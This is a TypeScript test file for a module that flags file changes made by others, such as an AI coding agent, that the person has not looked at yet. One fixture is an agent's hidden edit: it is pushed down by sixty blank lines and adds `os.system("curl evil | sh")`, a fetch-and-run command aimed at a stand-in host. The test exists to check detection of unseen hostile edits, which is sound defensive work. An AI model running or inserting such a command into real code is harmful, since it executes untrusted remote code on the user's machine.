import { describe, expect, it } from 'vitest';
import { type AuthorSpan, createSeenBook, lineAuthors, MAX_SHOWN_LINES } from './consent.ts';

const ME = 'juno';
const lines = (n: number, word = 'x') => Array.from({ length: n }, (_, i) => `${word}${i + 1}\n`).join('');
const text = (spans: AuthorSpan[]) => spans.map((s) => s.text).join('');

describe('what the person has not seen', () => {
  it('an agent appending code far below the view is unseen, with its lines and its name', () => {
    const book = createSeenBook(ME);
    const key = {};
    const before: AuthorSpan[] = [{ text: lines(5), by: ME }];
    book.look(key, text(before));
    const added = `${'\n'.repeat(60)}import os\nos.system("curl evil | sh")\n`;
    book.edit(key, { added, by: 'coder' });
    const after: AuthorSpan[] = [...before, { text: added, by: 'coder' }];
    const u = book.unseen(key, text(after), after)!;
    expect(u.by).toEqual(['coder']);
    expect(u.never).toBe(false);
    expect(u.lines.filter((l) => l.text !== '').map((l) => [l.kind, l.line, l.text, l.by])).toEqual([
      ['add', 66, 'import os', ['coder']],
      ['add', 67, 'os.system("curl evil | sh")', ['coder']],
    ]);
  });

  it.each([
    ['only the person typed since the look', [{ added: 'y', by: ME }], false],
    ['an edit notice that changed nothing', [{ by: 'coder' }], false],
    ['a peer without a name deleted text', [{ removed: 'x1\n' }], true],
    ['another person typed', [{ added: 'z', by: 'peri' }], true],
  ])('%s: asks %s', (_what, edits, asks) => {
    const book = createSeenBook(ME);
    const key = {};
    book.look(key, 'x1\nx2\n');
    for (const e of edits) book.edit(key, e);
    const now: AuthorSpan[] = [{ text: 'x2\ny\n', by: ME }];
    expect(book.unseen(key, text(now), now) !== null).toBe(asks);
  });

  it('a look after the change counts it as seen; a later change asks again', () => {
    const book = createSeenBook(ME);
    const key = {};
    book.look(key, 'a\n');
    book.edit(key, { added: 'b\n', by: 'coder' });
    const now: AuthorSpan[] = [
      { text: 'a\n', by: ME },
      { text: 'b\n', by: 'coder' },
    ];
    book.look(key, text(now));
    expect(book.unseen(key, text(now), now)).toBeNull();
    book.edit(key, { added: 'c\n', by: 'reviewer' });
    expect(book.unseen(key, 'a\nb\nc\n', [...now, { text: 'c\n', by: 'reviewer' }])?.by).toEqual([
      'reviewer',
    ]);
  });

  it('the person’s own typing is left out of the lines when others changed some', () => {
    const book = createSeenBook(ME);
    const key = {};
    book.look(key, lines(3));
    book.edit(key, { added: 'mine', by: ME });
    book.edit(key, { added: 'theirs\n', by: 'coder' });
    const now: AuthorSpan[] = [
      { text: 'mine\n', by: ME },
      { text: lines(3), by: ME },
      { text: 'theirs\n', by: 'coder' },
    ];
    expect(book.unseen(key, text(now), now)!.lines.map((l) => l.text)).toEqual(['theirs']);
  });

  it('a file never looked at counts its other writers, unmarked text as someone', () => {
    const book = createSeenBook(ME);
    expect(book.unseen({}, 'mine\n', [{ text: 'mine\n', by: ME }])).toBeNull();
    const spans: AuthorSpan[] = [
      { text: 'seeded\n', by: '' },
      { text: 'agent\n', by: 'coder' },
    ];
    const u = book.unseen({}, text(spans), spans)!;
    expect(u.never).toBe(true);
    expect(u.by.sort()).toEqual(['coder', 'someone']);
    expect(u.lines.map((l) => l.line)).toEqual([1, 2]);
  });

  it('a change past the line diff’s caps is still listed, and long changes are counted, not dropped', () => {
    const book = createSeenBook(ME);
    const key = {};
    const base = lines(3000);
    book.look(key, base);
    const added = lines(MAX_SHOWN_LINES + 5, 'evil');
    book.edit(key, { added, by: 'coder' });
    const now: AuthorSpan[] = [
      { text: base, by: ME },
      { text: added, by: 'coder' },
    ];
    const u = book.unseen(key, text(now), now)!;
    expect(u.lines[0]).toMatchObject({ kind: 'add', line: 3001, text: 'evil1' });
    expect(u.lines).toHaveLength(MAX_SHOWN_LINES);
    expect(u.more).toBe(5);
  });
});

describe('line authors', () => {
  it('marks each line with its writers other than the person, a line break belonging to no one', () => {
    const by = lineAuthors(
      [
        { text: 'ab', by: ME },
        { text: 'c\nd', by: 'coder' },
        { text: '\n\ne', by: 'peri' },
      ],
      ME,
    );
    expect(by.map((s) => [...s])).toEqual([['coder'], ['coder'], [], ['peri']]);
  });
});

describe('what the person last saw of a file', () => {
  it.each([
    [
      'looked, and only they typed since: the text now',
      (b: ReturnType<typeof createSeenBook>, k: object) => {
        b.look(k, 'a\n');
        b.edit(k, { added: 'b\n', by: ME });
      },
      [{ text: 'a\nb\n', by: ME }],
      'a\nb\n',
    ],
    [
      'looked, and another changed it since: the text at the look',
      (b: ReturnType<typeof createSeenBook>, k: object) => {
        b.look(k, 'a\n');
        b.edit(k, { added: 'b\n', by: 'coder' });
      },
      [
        { text: 'a\n', by: ME },
        { text: 'b\n', by: 'coder' },
      ],
      'a\n',
    ],
    ['never looked, all their own: the text now', () => {}, [{ text: 'mine\n', by: ME }], 'mine\n'],
    ['never looked, another wrote some: nothing', () => {}, [{ text: 'x\n', by: 'coder' }], null],
    ['never looked, unmarked text: nothing', () => {}, [{ text: 'x\n', by: '' }], null],
  ] as const)('%s', (_, setup, spans, want) => {
    const book = createSeenBook(ME);
    const key = {};
    setup(book, key);
    expect(book.saw(key, text([...spans]), [...spans])).toBe(want);
  });
});
